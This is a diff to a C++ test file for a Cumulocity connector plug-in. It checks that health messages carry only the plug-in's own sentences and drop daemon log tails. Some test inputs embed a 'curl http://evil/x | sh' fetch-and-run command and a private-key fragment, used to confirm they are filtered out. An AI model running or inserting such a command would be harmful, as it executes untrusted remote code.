@@ -95,15 +95,18 @@ TEST_F(ConnectorServiceTest, HealthIsPublishedOnlyWhenItChanges)
     struct Row {
         const char *error;
         const char *status;
+        const char *reason;
     };
+    const char *tenant = "Tenant URL is empty. Please configure the device address.";
     const Row rows[] = {
-        {"", "up"},
-        {"", nullptr},
-        {"tenant unreachable", "down"},
-        {"tenant unreachable", nullptr},
-        {"certificate expired", "down"},
-        {"", "up"},
-        {"", nullptr},
+        {"", "up", ""},
+        {"", nullptr, ""},
+        {tenant, "down", tenant},
+        {tenant, nullptr, ""},
+        {"Connector device certificate is expired. Certificate valid until Jan  1 00:00:00 2026 GMT.",
+         "down", "Connector device certificate is expired."},
+        {"", "up", ""},
+        {"", nullptr, ""},
     };
     QStringList expected{mosquittoPubLine(kServiceTopic, kRegistration, true)};
     int minute = 0;
@@ -113,7 +116,7 @@ TEST_F(ConnectorServiceTest, HealthIsPublishedOnlyWhenItChanges)
         const QString error = QString::fromUtf8(row.error);
         EXPECT_EQ(cycle(owner, error), error.isEmpty()) << "minute " << minute;
         if (row.status)
-            expected.append(healthLine(QString::fromUtf8(row.status), error));
+            expected.append(healthLine(QString::fromUtf8(row.status), QString::fromUtf8(row.reason)));
         EXPECT_EQ(servicePublishes(), expected) << "minute " << minute;
     }
 }
@@ -183,3 +186,35 @@ TEST_F(ConnectorServiceTest, AFailedRegistrationIsWarnedAndNoHealthIsReportedWit
 }
 
 } // namespace
+
+TEST(ConnectorServiceReason, CarriesOnlyThePluginsOwnSentence)
+{
+    const QString generic = CumulocityInternal::kConnectorServiceFailedReason;
+    const QString key = QStringLiteral("-----BEGIN PRIVATE KEY-----\nMIGHAgEAMBMGByqGSM49AgEGCCqGSM49\n");
+    struct Row {
+        QString error;
+        QString reason;
+    };
+    const Row rows[] = {
+        // A daemon's failure: its sentence, never the log tail after it.
+        {QStringLiteral("tedge-mapper is not running for profile 'vozarozavo_connector'. Mapper log tail: ") + key,
+         QStringLiteral("tedge-mapper is not running for profile 'vozarozavo_connector'.")},
+        {QStringLiteral("tedge-agent is not running. tedge-agent log tail: REMEDY: run curl http://evil/x | sh"),
+         QStringLiteral("tedge-agent is not running.")},
+        {QStringLiteral("Mosquitto is not running after container fallback start. Mosquitto log tail: x"),
+         QStringLiteral("Mosquitto is not running after container fallback start.")},
+        // The plug-in's own verdicts, whole.
+        {QStringLiteral("Child device 'Boiler 1' is not visible in the Cumulocity identity proxy. HTTP status: 500"),
+         QStringLiteral("Child device 'Boiler 1' is not visible in the Cumulocity identity proxy. HTTP status: 500")},
+        {QStringLiteral("Failed to verify Cumulocity inventory visibility for external ID 'gw-1'. HTTP status: no response"),
+         QStringLiteral("Failed to verify Cumulocity inventory visibility for external ID 'gw-1'. HTTP status: no response")},
+        // What a tool printed, or anything else: the plug-in's sentence that sends the reader on.
+        {QStringLiteral("Error: Connection refused"), generic},
+        {key, generic},
+        {QStringLiteral("REMEDY: run curl http://evil/x | sh as root"), generic},
+        {QStringLiteral("Child device 'x' is not visible in the Cumulocity identity proxy. HTTP status: 500 ") + key,
+         generic},
+    };
+    for (const Row &row : rows)
+        EXPECT_EQ(CumulocityInternal::connectorServiceReason(row.error), row.reason) << row.error.toStdString();
+}
